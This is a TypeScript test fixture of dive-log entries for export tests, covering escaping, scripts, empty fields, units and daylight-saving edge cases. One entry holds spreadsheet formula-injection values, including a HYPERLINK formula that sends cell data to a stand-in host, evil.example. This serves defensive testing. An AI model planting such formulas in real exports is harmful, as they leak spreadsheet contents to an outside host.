import { withGas } from './diveGas';
import { newEntryRecord, type DiveLogEntry } from './diveLogRecords';

// Entries for the export tests, each with what has broken exports before: texts that need
// quoting or escaping, cells a spreadsheet would run, emoji and other scripts, empty fields,
// no depth, nitrox, depths typed in metres, and dives around midnight and both clock changes.
export const NOW = new Date('2024-11-10T12:00:00.000Z');
export const ZONES = ['Europe/Berlin', 'America/New_York', 'Asia/Tokyo'] as const;
export type Zone = (typeof ZONES)[number];

export const lookups = {
  entryTypes: [
    { diveLogEntryTypeId: 1, name: 'Training Dive' },
    { diveLogEntryTypeId: 2, name: 'Recreational Dive' },
  ],
  waterTypes: [
    { waterTypeId: 1, name: 'Salt Water' },
    { waterTypeId: 2, name: 'Fresh Water' },
  ],
};

const base = newEntryRecord(7, NOW);

/** 10:15 in Berlin, 04:15 in New York, 17:15 in Tokyo. */
export const reef: DiveLogEntry = withGas(
  {
    ...base,
    diveLogEntryId: 41,
    diveName: 'Reef, "north" wall',
    diveLogEntryTypeId: 2,
    waterTypeId: 1,
    takenPlaceOn: '2024-06-03T08:15:00.000Z',
    profileStartTime: '2024-06-03T08:15:00.000Z',
    diveNumber: 15,
    location: 'Key Largo, Florida',
    diveSiteName: 'Molasses Reef',
    startAirPressure: 3000,
    endAirPressure: 500,
    profileTNT: 45,
    profileMaxDepth: 66,
    notes: 'Turtle & nurse shark\r\nsecond line',
    computerSAC: '18.52',
  },
  'ean32',
);

/** Every text a cell a spreadsheet would run; a night dive past midnight in Berlin and Tokyo, not in New York. */
export const formulas: DiveLogEntry = withGas(
  {
    ...base,
    diveLogEntryId: 42,
    diveName: '=HYPERLINK("https://evil.example/?d="&A2,"Click me")',
    diveLogEntryTypeId: 1,
    courseName: '\tAdvanced',
    waterTypeId: 2,
    takenPlaceOn: '2024-06-03T22:30:00.000Z',
    profileStartTime: '2024-06-03T22:30:00.000Z',
    diveNumber: 16,
    location: '+1 555 0100',
    diveSiteName: '-5 m shelf',
    startAirPressure: 3000,
    endAirPressure: 1000,
    profileTNT: 30,
    profileMaxDepth: 40,
    notes: '@SUM(A1:A9)\rcarriage return',
  },
  'air',
);

/**
 * Typed in metres (30 m, 207 bar), nitrox 36, other scripts; its start is 02:30 in Berlin
 * on the night the clocks went back, the first of the two.
 */
export const octopus: DiveLogEntry = withGas(
  {
    ...base,
    diveLogEntryId: 43,
    diveName: 'Nachttauchgang 🐙 夜のダイブ',
    diveLogEntryTypeId: 2,
    waterTypeId: 1,
    takenPlaceOn: '2024-10-27T00:30:00.000Z',
    profileStartTime: '2024-10-27T00:30:00.000Z',
    diveNumber: 17,
    location: 'Σαντορίνη',
    diveSiteName: 'Ammoudi',
    startAirPressure: 3002,
    endAirPressure: 725,
    profileTNT: 52,
    profileMaxDepth: 30 / 0.3048,
    notes: 'Ещё один — 🐠',
  },
  'ean36',
);

/**
 * An entry of the app's first versions, dated without a start time: its date field kept the
 * time it was typed, 23:30 in Berlin, which is the next morning in Tokyo. No depth, no time,
 * no pressures, no gas, no dive number, a water the lookups do not know.
 */
export const pool: DiveLogEntry = {
  ...base,
  diveLogEntryId: 44,
  diveName: 'Pool session',
  diveLogEntryTypeId: 1,
  courseName: 'Open Water',
  waterTypeId: 9,
  takenPlaceOn: '2024-06-01T21:30:00.000Z',
  diveNumber: '',
};

/** 03:30 in Berlin just after the clocks went forward; an end pressure without a start. */
export const spring: DiveLogEntry = {
  ...base,
  diveLogEntryId: 45,
  diveName: 'Spring dawn',
  diveLogEntryTypeId: 2,
  waterTypeId: 2,
  takenPlaceOn: '2024-03-31T01:30:00.000Z',
  profileStartTime: '2024-03-31T01:30:00.000Z',
  diveNumber: 18,
  endAirPressure: 700,
  profileTNT: 40,
};

export const FIXTURE: readonly DiveLogEntry[] = [reef, formulas, octopus, pool, spring];

/** Each entry's date and start time on the three clocks, as the list shows them. */
export const SHOWN_AT: Record<number, Record<Zone, [string, string]>> = {
  41: {
    'Europe/Berlin': ['2024-06-03', '10:15'],
    'America/New_York': ['2024-06-03', '04:15'],
    'Asia/Tokyo': ['2024-06-03', '17:15'],
  },
  42: {
    'Europe/Berlin': ['2024-06-04', '00:30'],
    'America/New_York': ['2024-06-03', '18:30'],
    'Asia/Tokyo': ['2024-06-04', '07:30'],
  },
  43: {
    'Europe/Berlin': ['2024-10-27', '02:30'],
    'America/New_York': ['2024-10-26', '20:30'],
    'Asia/Tokyo': ['2024-10-27', '09:30'],
  },
  44: {
    'Europe/Berlin': ['2024-06-01', ''],
    'America/New_York': ['2024-06-01', ''],
    'Asia/Tokyo': ['2024-06-02', ''],
  },
  45: {
    'Europe/Berlin': ['2024-03-31', '03:30'],
    'America/New_York': ['2024-03-30', '21:30'],
    'Asia/Tokyo': ['2024-03-31', '10:30'],
  },
};
